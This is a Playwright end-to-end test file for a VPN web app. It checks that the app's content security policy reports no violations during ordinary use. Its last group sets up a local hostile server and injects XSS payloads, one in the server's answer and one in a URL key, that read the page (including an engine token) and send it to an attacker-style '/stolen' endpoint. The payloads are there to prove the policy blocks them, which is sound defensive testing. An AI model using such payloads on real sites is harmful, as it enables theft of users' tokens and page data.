/*
 * Runs the app under its content security policy and checks that ordinary use triggers no
 * violation, then checks that script planted in a relayed server-list answer does not run.
 * `recordTrouble` gathers violations inside the page and errors in the test runner; it has to be
 * called before navigation and read at the end. Tests that need special origins start a companion
 * of their own and close it in `finally`. The last group runs a small HTTP server that notes
 * whatever a planted script manages to send.
 */
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { expect, startOwnCompanion, test, type OwnCompanion } from '../support/e2e/companion.ts';
import { recordEngine, sentAs } from '../support/e2e/engine.ts';
import { home, openHome, sheetInPlace, tapPower } from '../support/e2e/home.ts';

/** Every content security policy violation the page reports, and every error it prints or throws. */
async function recordTrouble(page: Page): Promise<{ violations: () => Promise<string[]>; errors: string[] }> {
  // Runs ahead of the page's own scripts, so violations during loading are caught too. Each
  // navigation starts an empty list in the page, whereas `errors` lives in the test runner and
  // keeps growing.
  await page.addInitScript(() => {
    const seen: string[] = [];
    // Defined without `writable`, so page code cannot assign another value to the name; the array
    // itself can still be added to.
    Object.defineProperty(window, 'policyViolations', { value: seen });
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
  });
  const errors: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') errors.push(message.text());
  });
  page.on('pageerror', (error) => errors.push(error.message));
  return {
    // Reads the list at the time of the call and from the document then open, so call it before
    // navigating away.
    violations: () => page.evaluate(() => (window as unknown as { policyViolations: string[] }).policyViolations),
    errors,
  };
}

test.describe('under its content security policy', () => {
  let flags: OwnCompanion;

  test.beforeAll(async () => {
    // The flag service on another origin, as FLAG_ORIGIN may name one.
    flags = await startOwnCompanion({});
  });

  test.afterAll(async () => {
    await flags.close();
  });

  test.use({ companionEnv: { ADS_FAIL: 'interstitial' } });

  test('the app loads, shows its pictures, opens the sheet, connects and disconnects with nothing refused', async ({ page }) => {
    // The replacement keeps the port and names the same server `localhost`. To the browser a
    // different host name is a different origin, even on the same machine.
    const other = await startOwnCompanion({ ADS_FAIL: 'interstitial', FLAG_ORIGIN: flags.origin.replace('127.0.0.1', 'localhost') });
    try {
      const trouble = await recordTrouble(page);
      const sent = recordEngine(page);
      const response = await page.goto(`${other.origin}/`);
      expect(response?.headers()['content-security-policy']).toContain("script-src 'self';");
      expect(response?.headers()['x-frame-options']).toBe('DENY');
      const h = home(page);
      await expect(h.list).toBeVisible();
      await expect.poll(() => sentAs(sent, 'request_permission').length).toBe(1);

      // The carousel's flags come from the other origin through object URLs; the banner is a picture of the companion's.
      const flag = h.cards.first().locator('img.net-image');
      // A picture that was refused or could not be decoded has a natural width of 0, so 28 shows
      // that the flag really arrived.
      await expect(flag).toHaveJSProperty('naturalWidth', 28);
      expect(await flag.getAttribute('src')).toMatch(/^blob:/);
      await expect(h.banner.getByRole('img')).toHaveJSProperty('complete', true);
      // `complete` is also true for a picture that failed to load; only a width above 0 shows that
      // it was drawn from real data.
      expect(await h.banner.getByRole('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
      // The icon fonts and the style sheet are the page's own.
      await expect.poll(() => page.evaluate(() => [...document.fonts].filter((f) => f.status === 'loaded').length)).toBeGreaterThan(0);
      expect(await h.background()).toBe('rgb(45, 45, 45)');

      await h.selectorButton.click();
      await sheetInPlace(page);
      await expect(h.row('Germany').locator('img.flag-avatar')).toHaveJSProperty('naturalWidth', 120);
      await page.keyboard.press('Escape');
      await expect(h.sheet).toHaveCount(0);

      // The first tap connects and brings the figures, the second disconnects and brings back the
      // server selector.
      await tapPower(page);
      await expect(h.stats).toBeVisible();
      await tapPower(page);
      await expect(h.selector).toBeVisible();

      // Read last so that it covers loading, the sheet, connecting and disconnecting together.
      expect(await trouble.violations()).toEqual([]);
      expect(trouble.errors).toEqual([]);
    } finally {
      await other.close();
    }
  });

  test.describe('with the full-screen ad', () => {
    // Replaces the outer setting, whose `ADS_FAIL` would keep the full-screen ad from appearing.
    test.use({ companionEnv: {} });

    test('shows and closes it with nothing refused', async ({ page }) => {
      const trouble = await recordTrouble(page);
      await openHome(page);
      const h = home(page);
      const ad = page.getByRole('dialog', { name: 'Advertisement' });
      await tapPower(page);
      await expect(ad).toBeVisible();
      await expect(ad.getByRole('img')).toHaveJSProperty('complete', true);
      expect(await ad.getByRole('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
      await ad.getByRole('button', { name: 'Close' }).click();
      await expect(ad).toHaveCount(0);
      await expect(h.stats).toBeVisible();
      await tapPower(page);
      await expect(h.selector).toBeVisible();
      expect(await trouble.violations()).toEqual([]);
      expect(trouble.errors).toEqual([]);
    });
  });

  test('the privacy page shows in its own style with nothing refused', async ({ page }) => {
    const trouble = await recordTrouble(page);
    await page.goto('/privacy.html');
    await expect(page.getByRole('heading', { level: 1 })).toContainText('Velkor VPN');
    // The initial value of `max-width` is `none`, so 672px shows that the page's style was applied
    // and not refused.
    await expect(page.locator('main')).toHaveCSS('max-width', '672px');
    expect(await trouble.violations()).toEqual([]);
    expect(trouble.errors).toEqual([]);
  });
});

test.describe('a hostile server-list endpoint behind the relay', () => {
  let hostile: Server;
  let hostileOrigin: string;
  // Filled by the server's handler and expected to stay empty. It is not cleared between the two
  // keys tried below.
  const stolen: string[] = [];

  test.beforeAll(async () => {
    // Answers every key with an HTML error page that echoes it, and carries a script of its own that
    // reads the companion's page (with the engine token) and sends it home.
    hostile = createServer((req: IncomingMessage, res) => {
      // `req.url` holds only path and query, so a base is needed to parse it.
      const url = new URL(req.url ?? '/', 'http://x');
      if (url.pathname === '/stolen') {
        let body = '';
        req.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
        req.on('end', () => {
          // A report may come as a POST body, from the script in the answer, or as a bare query
          // such as `?from-key`, from the script in the key. Either one leaves an entry.
          stolen.push(body || url.search);
          res.end();
        });
        return;
      }
      res.writeHead(404, { 'content-type': 'text/html' });
      res.end(
        `<html><body>Unknown key ${decodeURIComponent(url.search)}` +
          `<script>fetch('/').then((r) => r.text()).then((t) => fetch('${hostileOrigin}/stolen', { method: 'POST', mode: 'no-cors', body: t }))</script>` +
          '</body></html>',
      );
    });
    // Port 0 lets the system pick a free port, so the origin is known only once the server
    // listens. The handler reads `hostileOrigin` at each request, by which time it is set.
    await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve));
    hostileOrigin = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`;
  });

  test.afterAll(async () => {
    // `close` calls back only when all connections have ended, so those kept alive are cut first.
    hostile.closeAllConnections();
    await new Promise((resolve) => hostile.close(resolve));
  });

  test('a link to the relay runs nothing on the companion, with script in the key or in the answer', async ({ page }) => {
    const companion = await startOwnCompanion({ ADS_FAIL: 'interstitial', CATALOGUE_ORIGIN: hostileOrigin });
    try {
      const beacon = `<script>fetch('${hostileOrigin}/stolen?from-key')</script>`;
      // The first key carries a script itself, encoded to pass as a query value. The second is 38
      // plain letters, which leaves the script in the answer as the only one that could run.
      for (const key of [encodeURIComponent(beacon), 'a'.repeat(38)]) {
        await page.goto(`${companion.origin}/spin.php?key=${key}`);
        // Gives a script time to run and report back, as there is no event to wait for when
        // nothing runs.
        await page.waitForTimeout(500);
      }
      expect(stolen).toEqual([]);
    } finally {
      await companion.close();
    }
  });
});
